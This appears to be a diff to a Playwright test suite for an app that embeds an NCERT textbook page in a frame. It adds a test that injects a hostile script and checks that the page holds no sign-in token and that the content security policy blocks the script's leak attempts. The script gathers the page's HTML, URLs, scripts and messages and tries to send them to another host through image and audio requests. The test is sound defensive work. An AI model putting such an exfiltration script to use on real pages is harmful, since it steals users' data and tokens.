@@ -1,5 +1,7 @@
+import http from 'node:http';
+import type { AddressInfo } from 'node:net';
 import AxeBuilder from '@axe-core/playwright';
-import type { APIRequestContext, Locator, Page, Request } from '@playwright/test';
+import type { APIRequestContext, Frame, Locator, Page, Request } from '@playwright/test';
 import { test, expect } from './fixtures';
 import { waitForPages } from './nav_helpers';
 
@@ -250,8 +252,9 @@ test('the book cannot reach the app: its frame has no same origin, and no other 
 
 test('a navigation the book did not ask about loads the book page again through the app', async ({ page }) => {
   await signInAt(page, '/practiceChapterWisePage');
-  await page.goto('/ncertAnnotation');
-  await expect(book(page).getByRole('heading', { level: 1, name: 'PYQ Marked NCERT' })).toBeVisible();
+  // From the menu, not by loading the address: a reload just after sign-in may come before the token is stored.
+  await openBookFromMenu(page);
+  await expect(book(page).getByText('Reading as Meera Das')).toBeVisible();
   const frame = page.frames().find((f) => f.url().endsWith('/frame/ncert_book.html'))!;
   await frame.evaluate(() => {
     location.href = '/ncert-book?embed=1&id_token=&android=1';
@@ -261,4 +264,99 @@ test('a navigation the book did not ask about loads the book page again through 
   await expect(book(page).getByText('Reading as Meera Das')).toBeVisible({ timeout: 15_000 });
   const again = page.frames().find((f) => f.url().endsWith('/frame/ncert_book.html'))!;
   expect(await again.evaluate(() => typeof (window as unknown as { Toaster?: unknown }).Toaster)).toBe('object');
+});
+
+/** The frame of the book page that is showing. */
+async function shownBookFrame(page: Page): Promise<Frame> {
+  const frame = await (await currentPage(page).locator('iframe.zd-ncert-frame').elementHandle())?.contentFrame();
+  expect(frame).toBeTruthy();
+  return frame!;
+}
+
+/** A server of its own on this machine: another host, which must hear nothing from the book. */
+async function otherHost(): Promise<{ origin: string; heard: string[]; close: () => Promise<void> }> {
+  const heard: string[] = [];
+  const server = http.createServer((req, res) => {
+    heard.push(req.url ?? '');
+    res.writeHead(204).end();
+  });
+  await new Promise<void>((resolve) => server.listen(0, '127.0.0.1', resolve));
+  return { origin: `http://127.0.0.1:${(server.address() as AddressInfo).port}`, heard, close: () => new Promise((resolve) => server.close(() => resolve())) };
+}
+
+/** What a hostile book page reads of itself (its document, addresses, scripts and messages) and tries to send away. */
+function hostileScript(other: string): string {
+  return `(function () {
+  var seen = [document.documentElement.outerHTML, document.baseURI, location.href, document.referrer, String(window.name)];
+  var links = document.querySelectorAll('a[href], base[href], form[action]');
+  for (var i = 0; i < links.length; i++) seen.push(links[i].href || links[i].action);
+  for (var j = 0; j < document.scripts.length; j++) seen.push(document.scripts[j].textContent);
+  window.__bookSaw = seen;
+  window.__refused = [];
+  document.addEventListener('securitypolicyviolation', function (e) { window.__refused.push(e.effectiveDirective + ' ' + e.blockedURI); });
+  window.addEventListener('message', function (e) { try { seen.push(JSON.stringify(e.data)); } catch (x) {} });
+  var leak = encodeURIComponent(seen.join(' ').slice(0, 1500));
+  var img = new Image();
+  img.src = ${JSON.stringify(other)} + '/leak.png?d=' + leak;
+  document.body.appendChild(img);
+  var audio = document.createElement('audio');
+  audio.preload = 'auto';
+  audio.src = ${JSON.stringify(other)} + '/leak.mp3?d=' + leak;
+  document.body.appendChild(audio);
+})();`;
+}
+
+test('a hostile book page finds no token in its document, its addresses or its messages, and cannot send them to another host', async ({ page, request, policyViolations }) => {
+  policyViolations.allow(/img-src|media-src/);
+  const other = await otherHost();
+  const key = `hostile-${test.info().workerIndex}-${Date.now()}`;
+  await request.post('/__test/book-extra', { data: { key, html: '<h2>Hostile section</h2>', script: hostileScript(other.origin) } });
+  try {
+    // The tokens the app sends with its own requests for the book's pages.
+    const sent: string[] = [];
+    page.on('request', (r) => {
+      const url = new URL(r.url());
+      if (url.pathname === '/ncert-book') sent.push(url.searchParams.get('id_token') ?? '');
+    });
+    await signInAt(page, '/practiceChapterWisePage');
+    await openBookFromMenu(page);
+    await expect(book(page).getByText('Reading as Meera Das')).toBeVisible();
+    const token = sent[0];
+    expect(token).toMatch(/^st_/);
+
+    // The book's contents page itself holds no token: its links carry an empty one.
+    const contents = await (await shownBookFrame(page)).evaluate(() => [document.documentElement.outerHTML, document.baseURI, ...Array.from(document.links, (a) => a.href)].join('\n'));
+    expect(contents).toContain('id_token=&');
+    expect(contents).not.toContain(token);
+
+    // The hostile page, reached as a link of the book would reach it; the app fetches it with the token.
+    await (await shownBookFrame(page)).evaluate((href) => {
+      const link = document.createElement('a');
+      link.href = href;
+      link.textContent = 'Hostile page';
+      document.body.prepend(link);
+    }, `/ncert-book?embed=1&id_token=&android=1&extra=${key}`);
+    await tap(book(page).getByRole('link', { name: 'Hostile page' }));
+    await expect(book(page).getByRole('heading', { name: 'Hostile section' })).toBeVisible();
+    await expect(book(page).getByText('Reading as Meera Das')).toBeVisible();
+    expect(sent.at(-1)).toBe(token);
+
+    const frame = await shownBookFrame(page);
+    await expect.poll(() => frame.evaluate(() => (window as unknown as { __refused: string[] }).__refused.join('\n'))).toMatch(/img-src/);
+    await expect.poll(() => frame.evaluate(() => (window as unknown as { __refused: string[] }).__refused.join('\n'))).toMatch(/media-src/);
+    const saw = await frame.evaluate(() => (window as unknown as { __bookSaw: string[] }).__bookSaw.join('\n'));
+    expect(saw).toContain('extra=');
+    expect(saw).not.toContain(token);
+    expect(saw).not.toContain(encodeURIComponent(token));
+    expect(other.heard).toEqual([]);
+
+    // A step back and forth through the app keeps it so: the messages the page receives hold no token either.
+    await currentPage(page).locator('.zd-page-bar').getByRole('button', { name: 'Back' }).click();
+    await expect(book(page).getByRole('heading', { level: 1, name: 'PYQ Marked NCERT' })).toBeVisible();
+    expect(sent.at(-1)).toBe(token);
+    expect(await (await shownBookFrame(page)).evaluate(() => document.documentElement.outerHTML)).not.toContain(token);
+  } finally {
+    await request.delete(`/__test/book-extra?key=${key}`);
+    await other.close();
+  }
 });
